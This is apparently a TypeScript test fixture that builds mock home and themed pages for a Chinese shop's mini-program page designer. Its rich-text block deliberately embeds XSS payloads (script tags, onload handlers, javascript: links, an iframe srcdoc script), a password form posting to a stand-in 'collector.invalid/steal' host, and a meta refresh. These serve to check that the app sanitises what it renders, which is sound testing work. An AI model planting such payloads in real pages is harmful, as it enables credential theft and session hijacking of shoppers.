import type {
  AppPageLink,
  ArticleItem,
  GoodsItem,
  KnownPageBlock as AppBlock,
  PageData,
  PageLink,
  PictureEntry,
} from '../../src/api/records'
import { COVERING_BLOCK } from './catalogue/goods-content'
import { numberedPictureUrl, VIDEO_POSTER_URL, VIDEO_URL, type NumberedKind } from './catalogue/pictures'
import type { Wire } from '../wire'

/** A block as the designer stores it: switches as 0/1. */
type KnownPageBlock = Wire<AppBlock>

/** What the designer pages show of the shop: goods rows in shop order and articles newest first. */
export interface PageRows {
  goods: GoodsItem[]
  articles: ArticleItem[]
  /** the home notice's text, when the test controls have set one */
  notice: string | null
}

const NOTICE = '新人专享：首单满99元立减20元，会员日全场积分翻倍，更多优惠请到领券中心领取！'

export const HOME_PAGE_ID = 0
export const CUSTOM_PAGE_ID = 2

const page = (path: string, query?: AppPageLink['query']): PageLink => ({ type: 'page', path, query })
const goodsLink = (goodsId: number) => page('pages/goods/detail', { goodsId })

function picture(kind: NumberedKind, n: number, link: PageLink | null): PictureEntry {
  return { imgUrl: numberedPictureUrl(kind, n), link }
}

// The customer-service button's face: a white handset on the shop's red.
const SERVICE_ICON =
  'data:image/svg+xml,' +
  encodeURIComponent(
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 48 48"><circle cx="24" cy="24" r="24" fill="#fa2209"/>' +
      '<path fill="#fff" d="M17.6 22.3a15.2 15.2 0 0 0 6.6 6.6l2.2-2.2c.3-.3.7-.4 1-.2 1.1.4 2.3.6 3.6.6.6 0 1 .4 1 1v3.5c0 .6-.4 1-1 1A17 17 0 0 1 14 15c0-.6.4-1 1-1h3.5c.6 0 1 .4 1 1 0 1.3.2 2.5.6 3.6.1.3 0 .7-.2 1z"/></svg>',
  )

// What hostile markup would run: it counts its hits on the page and opens a dialog.
const HIT = 'window.__hostileHits=(window.__hostileHits||0)+1;'

// Formatting, a picture, and markup a careless or hostile editor could paste: none of it may run.
const RICH_TEXT = [
  '<h3>会员日福利</h3>',
  '<p>每月 <strong>18 日</strong>为会员日，全场商品<em>积分翻倍</em>，更有限量好礼等你来领。</p>',
  '<ul><li>新人首单满 99 元减 20 元</li><li>签到连续 7 天送 50 积分</li><li>满 199 元包邮</li></ul>',
  `<p><img src="${numberedPictureUrl('tile', 6)}" alt="新人专享" onload="${HIT}alert('img')"></p>`,
  `<script>${HIT}alert('script')</script>`,
  `<p><a href="javascript:${HIT}alert('link')">查看活动规则</a></p>`,
  '<iframe srcdoc="<script>parent.alert(\'srcdoc\')</script>"></iframe>',
  '<form action="https://collector.invalid/steal"><input type="password" name="pw" placeholder="支付密码"></form>',
  `<svg onload="${HIT}alert('svg')"><circle r="4"></circle></svg>`,
  '<meta http-equiv="refresh" content="0;url=https://collector.invalid/">',
  '<style>[data-route]{visibility:hidden !important}</style>',
  '<p>活动最终解释权归本店所有，详情见<a href="https://www.example.com/venlora/member-day">会员日说明</a>。</p>',
  COVERING_BLOCK,
].join('')

const CATEGORY_ICONS: Array<[n: number, link: PageLink]> = [
  [1, page('pages/goods/list', { categoryId: 10 })],
  [2, page('pages/goods/list', { categoryId: 20 })],
  [3, page('pages/goods/list', { categoryId: 30 })],
  [4, page('pages/goods/list', { categoryId: 40 })],
  [5, page('pages/goods/list', { categoryId: 50 })],
  [6, page('pages/goods/list', { categoryId: 60 })],
  [7, page('pages/goods/list', { categoryId: 70 })],
  [8, page('pages/goods/list', { categoryId: 80 })],
  [9, page('pages/coupon/index')],
  [10, page('pages/points/signin')],
]
const ICON_TEXTS = ['女装', '男装', '家居', '美妆', '食品', '数码', '运动', '文创', '领券', '签到']

function byShowType(articles: ArticleItem[], showType: number, count: number): ArticleItem[] {
  return articles.filter((article) => Number(article.show_type) === showType).slice(0, count)
}

/** The shop's home page: every block type at least once, and one type this app does not know. */
export function homePage({ goods, articles, notice }: PageRows): PageData {
  const [first, second] = goods
  const items: KnownPageBlock[] = [
    {
      type: 'search',
      style: { searchStyle: 'round', textAlign: 'center' },
      params: { placeholder: '搜索你想要的商品' },
      data: [],
    },
    {
      type: 'banner',
      style: { interval: 3, btnShape: 'round', btnColor: '#ffffff' },
      params: {},
      data: [
        picture('banner', 1, goodsLink(first.goods_id)),
        picture('banner', 2, page('pages/custom/index', { pageId: CUSTOM_PAGE_ID })),
        // A square slide: the carousel takes the height of each picture in turn.
        picture('tile', 2, page('pages/goods/list', { search: 'T恤' })),
      ],
    },
    {
      type: 'navBar',
      style: { rowsNum: 5, background: '#ffffff', textColor: '#333333' },
      params: {},
      data: CATEGORY_ICONS.map(([n, link], index) => ({
        imgUrl: numberedPictureUrl('icon', n),
        text: ICON_TEXTS[index],
        link,
      })),
    },
    {
      type: 'notice',
      style: { paddingTop: 4, background: '#fff8e6', textColor: '#f56c0c' },
      params: {
        text: notice ?? NOTICE,
        showIcon: true,
        scrollable: true,
        link: page('pages/coupon/index'),
      },
      data: [],
    },
    {
      type: 'window',
      style: { layout: -1, paddingTop: 3, paddingLeft: 3, background: '#ffffff' },
      params: {},
      // Pictures of the cells' own shapes: a showcase stretches each one to its cell.
      data: [
        picture('tile', 4, page('pages/coupon/index')),
        picture('banner', 5, page('pages/goods/list', { categoryId: 50 })),
        picture('tile', 1, goodsLink(second.goods_id)),
        picture('tile', 3, page('pages/goods/list', { categoryId: 0 })),
      ],
    },
    { type: 'blank', style: { height: 10, background: '#f7f7f7' }, params: {}, data: [] },
    {
      type: 'goods',
      style: {
        display: 'list',
        column: 2,
        show: ['goodsName', 'goodsPrice', 'linePrice'],
        background: '#f7f7f7',
      },
      params: {},
      data: goods.slice(0, 4),
    },
    {
      type: 'guide',
      style: {
        lineHeight: 1,
        lineStyle: 'dashed',
        lineColor: '#dddddd',
        paddingTop: 10,
        background: '#ffffff',
      },
      params: {},
      data: [],
    },
    {
      type: 'image',
      style: { paddingTop: 6, paddingLeft: 12, background: '#ffffff' },
      params: {},
      data: [
        picture('banner', 4, page('pages/goods/list', { categoryId: 30 })),
        picture('banner', 6, { type: 'web', url: 'https://www.example.com/venlora/digital' }),
      ],
    },
    {
      type: 'goods',
      style: {
        display: 'slide',
        column: 3,
        show: ['goodsName', 'goodsPrice', 'linePrice'],
        background: '#ffffff',
      },
      params: {},
      data: goods.slice(4, 10),
    },
    {
      type: 'window',
      style: { layout: 2, paddingTop: 4, paddingLeft: 4, background: '#f7f7f7' },
      params: {},
      data: [
        picture('poster', 2, page('pages/goods/list', { categoryId: 20 })),
        picture('poster', 6, page('pages/goods/list', { categoryId: 70 })),
      ],
    },
    {
      type: 'goods',
      style: {
        display: 'list',
        column: 1,
        show: ['goodsName', 'sellingPoint', 'goodsSales', 'goodsPrice', 'linePrice'],
        background: '#f7f7f7',
      },
      params: {},
      data: goods.slice(10, 13),
    },
    {
      type: 'article',
      style: {},
      params: {},
      data: [...byShowType(articles, 10, 2), ...byShowType(articles, 20, 1)],
    },
    {
      type: 'video',
      style: { height: 200, paddingTop: 0 },
      params: { videoUrl: VIDEO_URL, poster: VIDEO_POSTER_URL, autoplay: 0 },
      data: [],
    },
    {
      type: 'richText',
      style: { paddingTop: 12, paddingLeft: 15, background: '#ffffff' },
      params: { content: RICH_TEXT },
      data: [],
    },
    { type: 'blank', style: { height: 20, background: '#ffffff' }, params: {}, data: [] },
    {
      type: 'service',
      style: { right: 4, bottom: 12 },
      params: { type: 'phone', image: SERVICE_ICON, tel: '400-800-1234' },
      data: [],
    },
    // Only the mini-program has the customer-service chat; elsewhere the block shows nothing.
    {
      type: 'service',
      style: { right: 4, bottom: 24 },
      params: { type: 'chat', image: SERVICE_ICON },
      data: [],
    },
  ]
  return {
    page: {
      params: { title: 'Venlora 好物商城', share_title: 'Venlora 好物商城，品质生活每一天' },
      style: { titleTextColor: 'white', titleBackgroundColor: '#fa2209' },
    },
    // A block from a newer designer sits among the others; the app passes over it.
    items: [
      ...items.slice(0, 4),
      { type: 'coupon', style: {}, params: { limit: 3 }, data: [] },
      ...items.slice(4),
    ],
  }
}

/** A themed page of its own, opened from the home page's second slide. */
export function customPage({ goods }: PageRows): PageData {
  const items: KnownPageBlock[] = [
    {
      type: 'banner',
      style: { interval: 4, btnShape: 'rectangle', btnColor: '#ffffff' },
      params: {},
      data: [picture('banner', 7, page('pages/goods/list', { categoryId: 70 }))],
    },
    {
      type: 'notice',
      style: { paddingTop: 0, background: '#0a7d5a', textColor: '#ffffff' },
      // A link to the home page without a page id: the shop's own home, whichever page the home tab shows.
      params: {
        text: '户外季：精选装备限时 8 折',
        showIcon: false,
        scrollable: false,
        link: page('pages/index/index'),
      },
      data: [],
    },
    {
      type: 'window',
      style: { layout: 3, paddingTop: 4, paddingLeft: 4, background: '#e9f5ef' },
      params: {},
      data: [4, 5, 7, 8].map((n) => picture('tile', n, page('pages/goods/list', { categoryId: 0 }))),
    },
    {
      type: 'guide',
      style: {
        lineHeight: 2,
        lineStyle: 'solid',
        lineColor: '#0a7d5a',
        paddingTop: 8,
        background: '#e9f5ef',
      },
      params: {},
      data: [],
    },
    {
      type: 'goods',
      style: {
        display: 'list',
        column: 3,
        show: ['goodsName', 'goodsPrice', 'linePrice'],
        background: '#e9f5ef',
      },
      params: {},
      data: goods.slice(0, 6),
    },
    {
      type: 'window',
      style: { layout: 4, paddingTop: 0, paddingLeft: 0, background: '#ffffff' },
      params: {},
      data: [1, 2, 3, 4].map((n) => picture('icon', n, page('pages/goods/list', { categoryId: n * 10 }))),
    },
    {
      type: 'richText',
      style: { paddingTop: 10, paddingLeft: 15, background: '#ffffff' },
      params: {
        content:
          '<p style="color:#0a7d5a"><strong>活动时间：</strong>即日起至本月底，<em>售完即止</em>。</p>',
      },
      data: [],
    },
    { type: 'blank', style: { height: 30, background: '#e9f5ef' }, params: {}, data: [] },
  ]
  return {
    page: {
      params: { title: '户外出发季', share_title: '户外出发季：精选装备限时 8 折' },
      style: { titleTextColor: 'black', titleBackgroundColor: '#bfe6d4' },
    },
    items,
  }
}

export const designerPages = new Map<number, (rows: PageRows) => PageData>([
  [HOME_PAGE_ID, homePage],
  [CUSTOM_PAGE_ID, customPage],
])
